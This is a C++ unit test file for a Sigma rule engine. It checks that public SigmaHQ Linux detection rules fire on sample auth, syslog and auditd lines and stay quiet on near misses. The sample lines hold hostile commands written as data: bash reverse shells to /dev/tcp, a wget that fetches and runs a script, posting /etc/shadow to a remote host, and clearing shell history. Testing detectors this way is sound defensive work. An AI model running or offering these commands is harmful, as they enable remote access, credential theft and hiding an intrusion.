// The public SigmaHQ Linux rules on real-shaped log lines: each rule fires on
// a line that it describes and stays quiet on a near miss; the auditd rules
// fire on the records of tests/sigma/testdata/audit.log they describe and on
// no other record.
#include <algorithm>
#include <fstream>
#include <map>
#include <set>
#include <sstream>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "sigma/logfields.h"
#include "sigma/sigma.h"
#include "sigma/tree.h"

namespace zorva::sigma {
namespace {

// Both paths rest on the ZORVA_SHARED_TESTDATA build definition; kSources climbs two directories
// from it to config/sigma.yml.
const std::string kRules = std::string(ZORVA_SHARED_TESTDATA) + "/sigma-linux/";
const std::string kSources = std::string(ZORVA_SHARED_TESTDATA) + "/../../config/sigma.yml";

// Binary mode passes the bytes on unchanged. A file that cannot be opened yields an empty string,
// which engineWith reports for rule files.
std::string readFile(const std::string& path) {
  std::ifstream in(path, std::ios::binary);
  std::ostringstream ss;
  ss << in.rdbuf();
  return ss.str();
}

// Lines are split at \n only; in binary mode a \r before it stays in the line and reaches the
// scanner.
std::vector<std::string> readLines(const std::string& path) {
  std::ifstream in(path, std::ios::binary);
  std::vector<std::string> lines;
  for (std::string l; std::getline(in, l);) lines.push_back(l);
  return lines;
}

// An engine with the default log sources and the given rule files.
std::unique_ptr<Engine> engineWith(const std::vector<std::string>& files) {
  auto e = std::make_unique<Engine>();
  Status s = e->AddLogSources(readFile(kSources));
  EXPECT_TRUE(s.ok()) << s.message();
  for (const auto& f : files) {
    const std::string text = readFile(kRules + f);
    EXPECT_FALSE(text.empty()) << f;
    s = e->AddRules(text);
    EXPECT_TRUE(s.ok()) << f << ": " << s.message();
  }
  s = e->Compile();
  EXPECT_TRUE(s.ok()) << s.message();
  EXPECT_TRUE(e->SkippedRules().empty());
  return e;
}

// Titles of the rules that match `line` of `file`, sorted.
std::vector<std::string> titles(const Engine& e, const std::string& file, const std::string& line) {
  Event ev;
  ev.File = file;
  SetLogLine(ev, line);
  std::vector<std::string> out;
  for (const Match& m : e.Scan(ev)) out.push_back(m.Rule->Title);
  // Sorting makes the result independent of the order in which Scan returns matches.
  std::sort(out.begin(), out.end());
  return out;
}

struct RuleCase {
  const char* rule;  // below third_party/testdata/sigma-linux
  const char* file;  // the log the line comes from
  const char* hit;
  const char* miss;
};

class PublicRuleTest : public ::testing::TestWithParam<RuleCase> {};

TEST_P(PublicRuleTest, FiresOnTheLineItDescribesOnly) {
  const RuleCase& c = GetParam();
  auto e = engineWith({c.rule});
  // There is one file per case, and the single rule's own title is the only one the hit line may
  // yield.
  ASSERT_EQ(e->Rules().size(), 1u);
  const std::string title = e->Rules()[0]->Title;
  EXPECT_EQ(titles(*e, c.file, c.hit), std::vector<std::string>{title}) << c.rule << "\n" << c.hit;
  EXPECT_TRUE(titles(*e, c.file, c.miss).empty()) << c.rule << "\n" << c.miss;
}

// Paths of the logs the lines come from, used as ev.File.
constexpr const char* kAudit = "/var/log/audit/audit.log";
constexpr const char* kAuth = "/var/log/auth.log";
constexpr const char* kSyslog = "/var/log/syslog";
constexpr const char* kFtp = "/var/log/vsftpd.log";
constexpr const char* kClam = "/var/log/clamav/clamav.log";

INSTANTIATE_TEST_SUITE_P(
    Cases, PublicRuleTest,
    ::testing::Values(
        // Wildcards in keywords.
        RuleCase{"builtin/lnx_shell_clear_cmd_history.yml", kAuth,
                 "Dec 15 06:10:01 web01 sudo:    alice : TTY=pts/0 ; PWD=/home/alice ; USER=root ; COMMAND=/bin/sh -c "
                 "cat /dev/null > /root/.bash_history",
                 "Dec 15 06:10:01 web01 sudo:    alice : TTY=pts/0 ; PWD=/home/alice ; USER=root ; COMMAND=/bin/cat "
                 "/root/.bash_history"},
        RuleCase{"builtin/lnx_shell_susp_commands.yml", kAuth,
                 "Dec 15 06:11:12 web01 sshd[2211]: exec request: python -c 'import pty; pty.spawn(\"/bin/bash\")'",
                 "Dec 15 06:11:12 web01 sshd[2211]: exec request: python -c 'import os; os.getcwd()'"},
        RuleCase{"builtin/lnx_shell_susp_commands.yml", kSyslog,
                 "Dec 15 06:12:40 web01 cron[901]: (root) CMD (cd /tmp; wget http://203.0.113.9/x.sh; chmod +x x.sh)",
                 "Dec 15 06:12:40 web01 cron[901]: (root) CMD (cd /tmp; wget http://203.0.113.9/x.sh)"},
        RuleCase{"builtin/clamav/lnx_clamav_relevant_message.yml", kClam,
                 "Sun Dec 15 06:13:00 2026 -> /var/www/html/up.php: Php.Webshell.Generic-1 FOUND",
                 "Sun Dec 15 06:13:00 2026 -> /var/www/html/index.php: OK"},
        RuleCase{"builtin/vsftpd/lnx_vsftpd_susp_error_messages.yml", kFtp,
                 "Sun Dec 15 06:14:00 2026 [pid 3120] syscall 318 out of bounds",
                 "Sun Dec 15 06:14:00 2026 [pid 3120] CONNECT: Client \"203.0.113.4\""},
        // Keyword lists with |all.
        RuleCase{"builtin/lnx_susp_jexboss.yml", kSyslog,
                 "Dec 15 06:15:00 web01 java[812]: exec bash -c /bin/bash -i >&/dev/tcp/203.0.113.5/4444 0>&1",
                 "Dec 15 06:15:00 web01 java[812]: exec bash -c /bin/bash -l"},
        RuleCase{"auditd/execve/lnx_auditd_binary_padding.yml", kAudit,
                 R"(type=EXECVE msg=audit(1734246007.332:4120): argc=4 a0="truncate" a1="-s" a2="+5000" a3="/usr/bin/ls")",
                 R"(type=EXECVE msg=audit(1734246007.332:4120): argc=3 a0="truncate" a1="--help" a2="x")"},
        // Field values, |contains, |startswith, |endswith.
        RuleCase{"auditd/execve/lnx_auditd_susp_cmds.yml", kAudit,
                 R"(type=EXECVE msg=audit(1734246001.120:4101): argc=3 a0="chmod" a1="777" a2="/tmp/payload")",
                 R"(type=EXECVE msg=audit(1734246001.120:4101): argc=3 a0="chmod" a1="755" a2="/tmp/payload")"},
        RuleCase{"auditd/execve/lnx_auditd_chattr_immutable_removal.yml", kAudit,
                 R"(type=EXECVE msg=audit(1734246002.000:4102): argc=3 a0="chattr" a1="-i" a2="/etc/passwd")",
                 R"(type=EXECVE msg=audit(1734246002.000:4102): argc=3 a0="chattr" a1="+i" a2="/etc/passwd")"},
        RuleCase{"auditd/execve/lnx_auditd_data_exfil_wget.yml", kAudit,
                 R"(type=EXECVE msg=audit(1734246003.000:4103): argc=3 a0="wget" a1="--post-file=/etc/shadow" a2="http://203.0.113.8/")",
                 R"(type=EXECVE msg=audit(1734246003.000:4103): argc=2 a0="wget" a1="http://203.0.113.8/--post-file=x")"},
        RuleCase{"auditd/execve/lnx_auditd_bpfdoor_port_redirect.yml", kAudit,
                 R"(type=EXECVE msg=audit(1734246080.300:4220): argc=9 a0="/sbin/iptables" a1="-t" a2="nat" a3="-I" a4="PREROUTING" a5="-j" a6="REDIRECT" a7="--to-ports" a8="42391")",
                 R"(type=EXECVE msg=audit(1734246080.300:4220): argc=9 a0="/sbin/iptables" a1="-t" a2="nat" a3="-I" a4="PREROUTING" a5="-j" a6="REDIRECT" a7="--to-ports" a8="8080")"},
        RuleCase{"auditd/syscall/lnx_auditd_susp_exe_folders.yml", kAudit,
                 R"(type=SYSCALL msg=audit(1734246070.551:4210): arch=c000003e syscall=59 success=yes exit=0 items=2 ppid=2211 pid=2340 auid=1000 uid=1000 comm="kworkerd" exe="/tmp/.x/kworkerd" key=(null))",
                 R"(type=SYSCALL msg=audit(1734246070.551:4210): arch=c000003e syscall=59 success=yes exit=0 items=2 ppid=2211 pid=2340 auid=1000 uid=1000 comm="kworkerd" exe="/usr/bin/tmp" key=(null))"},
        RuleCase{"auditd/path/lnx_auditd_systemd_service_creation.yml", kAudit,
                 R"(type=PATH msg=audit(1734246090.000:4300): item=1 name="/etc/systemd/system/backdoor.service" inode=393300 dev=08:01 mode=0100644 ouid=0 ogid=0 rdev=00:00 nametype=CREATE)",
                 R"(type=PATH msg=audit(1734246090.000:4300): item=1 name="/etc/systemd/system/backdoor.service" inode=393300 dev=08:01 mode=0100644 ouid=0 ogid=0 rdev=00:00 nametype=NORMAL)"},
        // Hex-encoded values decoded.
        RuleCase{"auditd/path/lnx_auditd_hidden_binary_execution.yml", kAudit,
                 "type=PATH msg=audit(1734246030.118:4171): item=0 name=2F686F6D652F616C6963652F2E6C6F63616C2F6D7920746F6F6C"
                 "732F6167656E74 inode=131090 dev=08:01 mode=0100755 nametype=NORMAL",
                 R"(type=PATH msg=audit(1734246031.502:4175): item=0 name="/home/alice/.cache/pip/wheel" inode=131200 dev=08:01 mode=0100755 nametype=NORMAL)"},
        // |re.
        RuleCase{"auditd/execve/lnx_auditd_hidden_files_directories.yml", kAudit,
                 R"(type=EXECVE msg=audit(1734246004.000:4104): argc=2 a0="mkdir" a1="/var/tmp/.cache2")",
                 R"(type=EXECVE msg=audit(1734246004.000:4104): argc=2 a0="mkdir" a1="/var/tmp/cache.2")"},
        // The enriched SYSCALL name and, without it, the name of the number.
        RuleCase{"auditd/lnx_auditd_disable_aslr_protection.yml", kAudit,
                 "type=SYSCALL msg=audit(1734246015.002:4140): arch=c000003e syscall=135 success=yes exit=0 a0=40000 "
                 "a1=7ffd5c1e7f40 items=0 comm=\"setarch\" exe=\"/usr/bin/setarch\" key=(null)\x1d"
                 "ARCH=x86_64 SYSCALL=personality AUID=\"alice\"",
                 "type=SYSCALL msg=audit(1734246015.002:4140): arch=c000003e syscall=135 success=yes exit=0 a0=0 "
                 "a1=7ffd5c1e7f40 items=0 comm=\"setarch\" exe=\"/usr/bin/setarch\" key=(null)\x1d"
                 "ARCH=x86_64 SYSCALL=personality AUID=\"alice\""},
        RuleCase{"auditd/syscall/lnx_auditd_susp_special_file_creation_via_mknod_syscall.yml", kAudit,
                 R"(type=SYSCALL msg=audit(1734246016.000:4141): arch=c000003e syscall=133 success=yes exit=0 a0=7ffc1 a1=1180 a2=0 items=2 comm="mknod" exe="/usr/bin/mknod" key=(null))",
                 R"(type=SYSCALL msg=audit(1734246016.000:4141): arch=c000003e syscall=132 success=yes exit=0 a0=7ffc1 a1=1180 a2=0 items=2 comm="mknod" exe="/usr/bin/mknod" key=(null))"},
        // Fields of a nested user-space message.
        RuleCase{"auditd/service_stop/lnx_auditd_disable_system_firewall.yml", kAudit,
                 "type=SERVICE_STOP msg=audit(1734246040.001:4180): pid=1 uid=0 auid=4294967295 ses=4294967295 "
                 "subj=unconfined msg='unit=ufw comm=\"systemd\" exe=\"/usr/lib/systemd/systemd\" hostname=? addr=? "
                 "terminal=? res=success'",
                 "type=SERVICE_STOP msg=audit(1734246040.001:4180): pid=1 uid=0 auid=4294967295 ses=4294967295 "
                 "subj=unconfined msg='unit=ufw-helper comm=\"systemd\" exe=\"/usr/lib/systemd/systemd\" hostname=? "
                 "addr=? terminal=? res=success'"},
        // Numbers as field values, and list values.
        RuleCase{"auditd/syscall/lnx_auditd_web_rce.yml", kAudit,
                 R"(type=SYSCALL msg=audit(1734246017.000:4142): arch=c000003e syscall=59 success=yes exit=0 items=2 ppid=880 pid=3001 auid=4294967295 uid=33 gid=33 euid=33 comm="sh" exe="/usr/bin/dash" key="detect_execve_www")",
                 R"(type=SYSCALL msg=audit(1734246017.000:4142): arch=c000003e syscall=59 success=yes exit=0 items=2 ppid=880 pid=3001 auid=4294967295 uid=33 gid=33 euid=330 comm="sh" exe="/usr/bin/dash" key="detect_execve_www")"},
        // key=value syslog fields are there; keywords still match the line.
        RuleCase{"builtin/lnx_privileged_user_creation.yml", kAuth,
                 "Dec 21 17:13:54 testserver useradd[1337]: new user: name=john, UID=0, GID=0, home=/home/john, "
                 "shell=/bin/bash",
                 "Dec 21 17:24:40 testserver useradd[1337]: new user: name=butter3, UID=1000, GID=100, "
                 "home=/home/butter3, shell=/bin/bash"}));

// One record of audit.log with the titles expected on it, in the sorted order titles() returns.
struct AuditExpectation {
  int line;  // 1-based line of audit.log
  std::vector<std::string> titles;
};

// All rules share one engine and every record is scanned against all of them, so each expectation
// also checks that no other rule fires on that record.
TEST(AuditdRulesTest, FireOnTheRecordsTheyDescribeAndNoOthers) {
  std::vector<std::string> files;
  for (const char* f : {
           "lnx_auditd_audio_capture.yml", "lnx_auditd_disable_aslr_protection.yml",
           "lnx_auditd_keylogging_with_pam_d.yml", "lnx_auditd_password_policy_discovery.yml",
           "lnx_auditd_susp_c2_commands.yml", "lnx_auditd_system_info_discovery.yml"}) {
    // These are the six rule files kept directly under auditd/ rather than in a subdirectory.
    files.push_back(std::string("auditd/") + f);
  }
  // Every auditd rule of the public set.
  for (const auto& entry : std::vector<std::string>{
           "execve/lnx_auditd_binary_padding.yml", "execve/lnx_auditd_bpfdoor_port_redirect.yml",
           "execve/lnx_auditd_capabilities_discovery.yml", "execve/lnx_auditd_change_file_time_attr.yml",
           "execve/lnx_auditd_chattr_immutable_removal.yml", "execve/lnx_auditd_clipboard_collection.yml",
           "execve/lnx_auditd_clipboard_image_collection.yml", "execve/lnx_auditd_coinminer.yml",
           "execve/lnx_auditd_data_compressed.yml", "execve/lnx_auditd_data_exfil_wget.yml",
           "execve/lnx_auditd_dd_delete_file.yml", "execve/lnx_auditd_file_or_folder_permissions.yml",
           "execve/lnx_auditd_find_cred_in_files.yml", "execve/lnx_auditd_hidden_files_directories.yml",
           "execve/lnx_auditd_hidden_zip_files_steganography.yml", "execve/lnx_auditd_masquerading_crond.yml",
           "execve/lnx_auditd_modify_system_firewall.yml", "execve/lnx_auditd_network_sniffing.yml",
           "execve/lnx_auditd_screencapture_import.yml", "execve/lnx_auditd_screencaputre_xwd.yml",
           "execve/lnx_auditd_steghide_embed_steganography.yml",
           "execve/lnx_auditd_steghide_extract_steganography.yml", "execve/lnx_auditd_susp_cmds.yml",
           "execve/lnx_auditd_susp_histfile_operations.yml", "execve/lnx_auditd_susp_service_reload_or_restart.yml",
           "execve/lnx_auditd_system_shutdown_reboot.yml",
           "execve/lnx_auditd_unzip_hidden_zip_files_steganography.yml", "execve/lnx_auditd_user_discovery.yml",
           "path/lnx_auditd_auditing_config_change.yml", "path/lnx_auditd_bpfdoor_file_accessed.yml",
           "path/lnx_auditd_hidden_binary_execution.yml", "path/lnx_auditd_ld_so_preload_mod.yml",
           "path/lnx_auditd_logging_config_change.yml", "path/lnx_auditd_magic_system_request_key.yml",
           "path/lnx_auditd_system_info_discovery2.yml", "path/lnx_auditd_systemd_service_creation.yml",
           "path/lnx_auditd_unix_shell_configuration_modification.yml",
           "service_stop/lnx_auditd_disable_system_firewall.yml",
           "syscall/lnx_auditd_clean_disable_dmesg_logs_via_syslog.yml", "syscall/lnx_auditd_create_account.yml",
           "syscall/lnx_auditd_load_module_insmod.yml", "syscall/lnx_auditd_network_service_scanning.yml",
           "syscall/lnx_auditd_split_file_into_pieces.yml", "syscall/lnx_auditd_susp_discovery_sysinfo_syscall.yml",
           "syscall/lnx_auditd_susp_exe_folders.yml",
           "syscall/lnx_auditd_susp_special_file_creation_via_mknod_syscall.yml", "syscall/lnx_auditd_web_rce.yml"}) {
    files.push_back("auditd/" + entry);
  }
  auto e = engineWith(files);
  // 6 + 47 files give 53 rules, so the count also checks that each file holds exactly one rule.
  EXPECT_EQ(e->Rules().size(), 53u);

  const std::vector<AuditExpectation> expected = {
      {2, {"File or Folder Permissions Change", "Suspicious Commands Linux"}},
      {6, {"Binary Padding - Linux", "Suspicious History File Operations - Linux"}},
      {7, {"Suspicious History File Operations - Linux"}},
      {8, {"ASLR Disabled Via Sysctl or Direct Syscall - Linux"}},
      {9, {"System Info Discovery via Sysinfo Syscall"}},
      {10, {"Modification of ld.so.preload"}},
      {11, {"Use Of Hidden Paths Or Files"}},
      {13, {"Disable System Firewall"}},
      {15, {"Creation Of An User Account"}},
      {16, {"Suspicious C2 Activities"}},
      {17, {"Program Executions in Suspicious Folders"}},
      {18, {"Bpfdoor TCP Ports Redirect"}},
  };
  // ZORVA_TEST_DATA_DIR leads to tests/sigma, where this test's own audit.log lives.
  const auto lines = readLines(std::string(ZORVA_TEST_DATA_DIR) + "/testdata/audit.log");
  // The count pins the file, so an added or removed record cannot shift the line numbers above
  // unnoticed.
  ASSERT_EQ(lines.size(), 25u);
  for (size_t i = 0; i < lines.size(); ++i) {
    std::vector<std::string> want;
    for (const auto& x : expected) {
      // With no entry for the line, want stays empty.
      if (x.line == int(i + 1)) want = x.titles;
    }
    EXPECT_EQ(titles(*e, kAudit, lines[i]), want) << "audit.log line " << i + 1 << ": " << lines[i];
  }
}

// The pre-filter only saves work: with and without it, every line of the
// real auth.log and of the auditd records gives the same matches.
TEST(PrefilterTest, SameMatchesAsEvaluatingEveryRule) {
  // The 23 files, 16 builtin and 7 auditd, are loaded into two identical engines, and the slow one
  // turns the pre-filter off after Compile.
  std::vector<std::string> files;
  for (const char* f : {"builtin/lnx_apt_equationgroup_lnx.yml", "builtin/lnx_buffer_overflows.yml",
                        "builtin/lnx_clear_syslog.yml", "builtin/lnx_file_copy.yml",
                        "builtin/lnx_ldso_preload_injection.yml", "builtin/lnx_potential_susp_ebpf_activity.yml",
                        "builtin/lnx_privileged_user_creation.yml", "builtin/lnx_shell_clear_cmd_history.yml",
                        "builtin/lnx_shell_susp_commands.yml", "builtin/lnx_shell_susp_log_entries.yml",
                        "builtin/lnx_shell_susp_rev_shells.yml", "builtin/lnx_shellshock.yml",
                        "builtin/lnx_susp_dev_tcp.yml", "builtin/lnx_susp_jexboss.yml",
                        "builtin/lnx_symlink_etc_passwd.yml", "builtin/sshd/lnx_sshd_susp_ssh.yml",
                        "auditd/execve/lnx_auditd_susp_cmds.yml", "auditd/execve/lnx_auditd_binary_padding.yml",
                        "auditd/execve/lnx_auditd_susp_histfile_operations.yml",
                        "auditd/execve/lnx_auditd_bpfdoor_port_redirect.yml",
                        "auditd/path/lnx_auditd_hidden_binary_execution.yml",
                        "auditd/syscall/lnx_auditd_susp_exe_folders.yml",
                        "auditd/lnx_auditd_disable_aslr_protection.yml"}) {
    files.push_back(f);
  }
  auto fast = engineWith(files);
  auto slow = engineWith(files);
  slow->UsePrefilter(false);
  // The auth.log lines come from the shared data and the audit records from this test's own file,
  // all in one list.
  auto lines = readLines(std::string(ZORVA_SHARED_TESTDATA) + "/logs/auth.log");
  const auto audit = readLines(std::string(ZORVA_TEST_DATA_DIR) + "/testdata/audit.log");
  lines.insert(lines.end(), audit.begin(), audit.end());
  // Lines written to hit the keyword rules as well.
  lines.push_back("Dec 15 06:10:01 web01 sudo: alice : COMMAND=/bin/sh -c cat /dev/null > /root/.zsh_history");
  lines.push_back("Dec 15 06:10:01 web01 sshd[9]: scp user@host:/etc/passwd .");
  lines.push_back("Dec 15 06:10:01 web01 bash[9]: bash -c /bin/bash -i >&/dev/tcp/1.2.3.4/80 0>&1");
  size_t hits = 0;
  // Every line is tried under both paths, so builtin and auditd rules each see both auth lines and
  // audit records.
  for (const char* file : {kAuth, kAudit}) {
    for (const auto& l : lines) {
      const auto want = titles(*slow, file, l);
      // hits counts the reference engine's matches. Requiring more than 10 makes sure the
      // comparison is not passing only because nothing matches.
      hits += want.size();
      // ASSERT stops at the first line where the two engines differ.
      ASSERT_EQ(titles(*fast, file, l), want) << file << ": " << l;
    }
  }
  EXPECT_GT(hits, 10u);
}

// A plain field value is compared with the expression engine's case
// folding, which also folds letters outside ASCII: the pre-filter must not
// drop such a line for want of the rule's literal in ASCII lower case.
TEST(PrefilterTest, NonASCIICaseFoldingOfPlainValues) {
  // The umlaut is written as a YAML escape. The three rules are a plain value with a trailing
  // wildcard, a plain value, and a contains value.
  const std::string rules = R"(title: Plain umlaut
logsource: {product: linux}
detection: {sel: {User: "\u00c4RGER*"}, condition: sel}
---
title: Plain kill
logsource: {product: linux}
detection: {sel: {comm: kill}, condition: sel}
---
title: Contains umlaut
logsource: {product: linux}
detection: {sel: {User|contains: "\u00c4RGER"}, condition: sel}
)";
  // Each engine gets the single log source at /x.log, and the pre-filter is set after Compile, as
  // in the tests above.
  auto make = [&](bool prefilter) {
    auto e = std::make_unique<Engine>();
    EXPECT_TRUE(e->AddLogSources("logsources:\n  x: {product: linux, sources: ['File:/x.log']}\n").ok());
    EXPECT_TRUE(e->AddRules(rules).ok());
    EXPECT_TRUE(e->Compile().ok());
    e->UsePrefilter(prefilter);
    return e;
  };
  // Both engines come from the same lambda, so they differ only in the pre-filter.
  auto fast = make(true), slow = make(false);
  struct Case {
    std::string field, value;
    std::vector<std::string> want;
  };
  // The plain values are expected to fold ä onto Ä and the Kelvin sign onto k. The contains value
  // matches only the upper-case Ä, and skill misses, since a plain value must match the whole
  // field.
  const std::vector<Case> cases = {
      {"User", "\xc3\xa4rgerlich", {"Plain umlaut"}},          // "ä" folds onto "Ä"
      {"User", "\xc3\x84RGER", {"Contains umlaut", "Plain umlaut"}},
      {"comm", "\xe2\x84\xaaill", {"Plain kill"}},            // the Kelvin sign folds onto "k"
      {"comm", "KILL", {"Plain kill"}},
      {"comm", "skill", {}},
  };
  for (const auto& c : cases) {
    std::vector<std::vector<std::string>> got;
    for (Engine* e : {fast.get(), slow.get()}) {
      Event ev;
      ev.File = "/x.log";
      // Raw holds the field as written, and the entry is marked as found in it.
      ev.Raw = c.field + "=" + c.value;
      ev.Data = {KeyValue{c.field, c.value, true}};
      std::vector<std::string> t;
      for (const Match& m : e->Scan(ev)) t.push_back(m.Rule->Title);
      std::sort(t.begin(), t.end());
      got.push_back(t);
    }
    // got follows the loop order, so got[1] is the engine without the pre-filter and serves as the
    // reference.
    EXPECT_EQ(got[1], c.want) << c.value;
    EXPECT_EQ(got[0], got[1]) << c.value << ": the pre-filter changed the result";
  }
}

// A rule gated on a text every audit record of its kind holds ("syscall")
// is gated on its other condition instead: the 16 path prefixes.
TEST(PrefilterTest, CommonRecordTextsAreNotTheGate) {
  auto e = engineWith({"auditd/syscall/lnx_auditd_susp_exe_folders.yml"});
  ASSERT_EQ(e->Matchers().size(), 1u);
  // The gate is the rule's sixteen path prefixes, /tmp/ among them. The word every SYSCALL record
  // holds is left out, since it would let every such record through.
  const auto lits = RequiredLiterals(*e->Matchers()[0]->root);
  ASSERT_TRUE(lits.has_value());
  EXPECT_EQ(lits->size(), 16u);
  EXPECT_EQ(std::count(lits->begin(), lits->end(), "syscall"), 0);
  EXPECT_EQ(std::count(lits->begin(), lits->end(), "/tmp/"), 1);
}

}  // namespace
}  // namespace zorva::sigma
